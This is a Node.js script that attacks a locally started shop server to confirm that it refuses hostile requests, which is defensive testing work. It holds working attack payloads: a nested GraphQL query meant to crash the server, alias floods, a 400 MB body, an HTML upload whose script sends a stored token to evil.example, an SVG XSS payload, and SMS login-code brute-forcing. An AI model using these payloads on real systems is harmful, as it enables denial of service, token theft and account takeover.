// Replays the hostile requests the shop server must refuse against a started server and prints,
// for each, whether it was refused. Run by hand, not by CI:
//
//   npm start                                   # in another terminal
//   node scripts/attack.mjs [http://127.0.0.1:8080]
//
// MTOKEN=<a member's token> also sends the hostile uploads as a signed-in member, so the picture
// check is reached and not only the token check.
import { randomInt } from 'node:crypto';
import { rawPost } from './rawPost.mjs';

const base = new URL(process.argv[2] ?? process.env.TARGET ?? 'http://127.0.0.1:8080');
const memberToken = process.env.MTOKEN ?? '';
const MB = 1024 * 1024;

/** POSTs bytes, or a size of filler streamed until an answer comes. */
const post = (path, body, headers = {}, chunked = false) => rawPost(base.origin, path, { body, headers, chunked });

const postJson = (path, value, headers = {}) => post(path, Buffer.from(JSON.stringify(value)), { 'content-type': 'application/json', ...headers });
const graphql = (query) => postJson('/graphql', { query, variables: {} }, memberToken ? { mtoken: memberToken } : {});
const parsed = (text) => {
  try {
    return JSON.parse(text);
  } catch {
    return null;
  }
};

let failures = 0;
function report(name, refused, detail) {
  if (!refused) failures += 1;
  console.log(`${refused ? 'refused    ' : 'NOT refused'}  ${name}: ${detail}`);
}

/** Refused before running: a 413, or GraphQL errors and no data. */
function graphqlRefusal(answer) {
  const body = parsed(answer.text);
  const refused = answer.status === 413 || (body?.errors?.length > 0 && body.data === undefined);
  return { refused, detail: `${answer.status} ${body?.errors?.[0]?.message ?? answer.text.slice(0, 120)}` };
}

async function crashQuery() {
  let inner = 'id productName';
  for (let n = 0; n < 20; n += 1) inner = `serviceOrders { id orderItem { ${inner} } }`;
  const query = `query { myOrders(page: 0) { id orderItems { ${inner} } } }`;
  const { refused, detail } = graphqlRefusal(await graphql(query));
  report(`crash query (${query.length} bytes, lines and return applications 20 deep)`, refused, detail);
}

async function aliasFlood() {
  const aliases = (count) => `query { ${Array.from({ length: count }, (_, n) => `h${n}: loadIndexPage(id: 1) { id }`).join(' ')} }`;
  for (const count of [30000, 1000, 400]) {
    const query = aliases(count);
    const { refused, detail } = graphqlRefusal(await graphql(query));
    report(`alias flood (${count} aliases of the home query, ${(query.length / MB).toFixed(2)} MB)`, refused, detail);
  }
}

async function bigBody() {
  for (const [name, declared] of [
    ['declared', true],
    ['chunked', false],
  ]) {
    const started = Date.now();
    const answer = await post('/graphql', 400 * MB, { 'content-type': 'application/json' }, !declared);
    report(`big body (400 MB, ${name})`, answer.status === 413, `${answer.status} after ${(answer.sent / MB).toFixed(1)} MB sent, ${Date.now() - started} ms`);
  }
}

function multipart(data, filename, type) {
  const head = `--attack\r\nContent-Disposition: form-data; name="file"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`;
  return Buffer.concat([Buffer.from(head), data, Buffer.from('\r\n--attack--\r\n')]);
}

async function hostileUpload() {
  const page = Buffer.from('<html><script>fetch("https://evil.example/?t="+localStorage.getItem("token"))</script></html>');
  const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.domain)"/>');
  const tries = [
    ['HTML claiming to be a PNG, signed out', page, 'a.png', 'image/png', ''],
    ['HTML claiming to be a PNG, made-up token', page, 'a.png', 'image/png', 'f'.repeat(48)],
  ];
  if (memberToken) {
    tries.push(['HTML claiming to be a PNG, as a member', page, 'a.png', 'image/png', memberToken]);
    tries.push(['SVG with a script, as a member', svg, 'a.svg', 'image/svg+xml', memberToken]);
  }
  for (const [name, data, filename, type, mtoken] of tries) {
    const answer = await post('/photos/create', multipart(data, filename, type), { 'content-type': 'multipart/form-data; boundary=attack', ...(mtoken ? { mtoken } : {}) });
    report(`hostile upload (${name})`, answer.status >= 400 && !parsed(answer.text)?.url, `${answer.status} ${answer.text.slice(0, 120)}`);
  }
  if (!memberToken) console.log('             hostile upload as a member: skipped, set MTOKEN to a signed-in member\'s token');
}

async function codeGuessing() {
  const phone = `139${String(randomInt(0, 1e8)).padStart(8, '0')}`;
  let granted = 0;
  let checked = 0;
  let signedIn = false;
  let last = '';
  let realTickets = 0;
  // As an attacker would: pass the captcha (the local stand-in hands its tickets to anyone), ask for
  // a fresh code whenever the last one is spent, and keep guessing.
  for (let round = 0; round < 10 && !signedIn; round += 1) {
    const pass = parsed((await postJson('/captcha/ticket', {})).text);
    if (pass?.ticket) realTickets += 1;
    const sent = parsed((await postJson('/mobile/token', { phone, ticket: pass?.ticket ?? `t${round}`, randstr: pass?.randstr ?? `r${round}` })).text);
    if (sent?.code === 'OK') granted += 1;
    for (let guess = 0; guess < 6 && !signedIn; guess += 1) {
      const answer = parsed((await postJson('/mobile/login', { phone, code: String(randomInt(0, 1e6)).padStart(6, '0') })).text);
      signedIn = answer?.status === 'OK';
      last = answer?.error ?? '';
      if (last === '验证码错误') checked += 1;
    }
  }
  const refused = !signedIn && granted <= 1 && checked <= 5;
  const tickets = realTickets ? `${realTickets} captcha tickets passed` : 'no captcha ticket to be had, made-up ones sent';
  report(`code guessing (60 guesses for ${phone}, a new code asked each round)`, refused, `${tickets}, ${granted} codes sent, ${checked} guesses checked, last answer "${last}"${signedIn ? ', SIGNED IN' : ''}`);
}

console.log(`Attacking ${base.origin}\n`);
for (const attack of [crashQuery, aliasFlood, bigBody, hostileUpload, codeGuessing]) {
  try {
    await attack();
  } catch (error) {
    report(attack.name, false, `the attack itself failed: ${error.message}`);
  }
}
console.log(failures === 0 ? '\nEverything was refused.' : `\n${failures} not refused.`);
process.exitCode = failures === 0 ? 0 : 1;
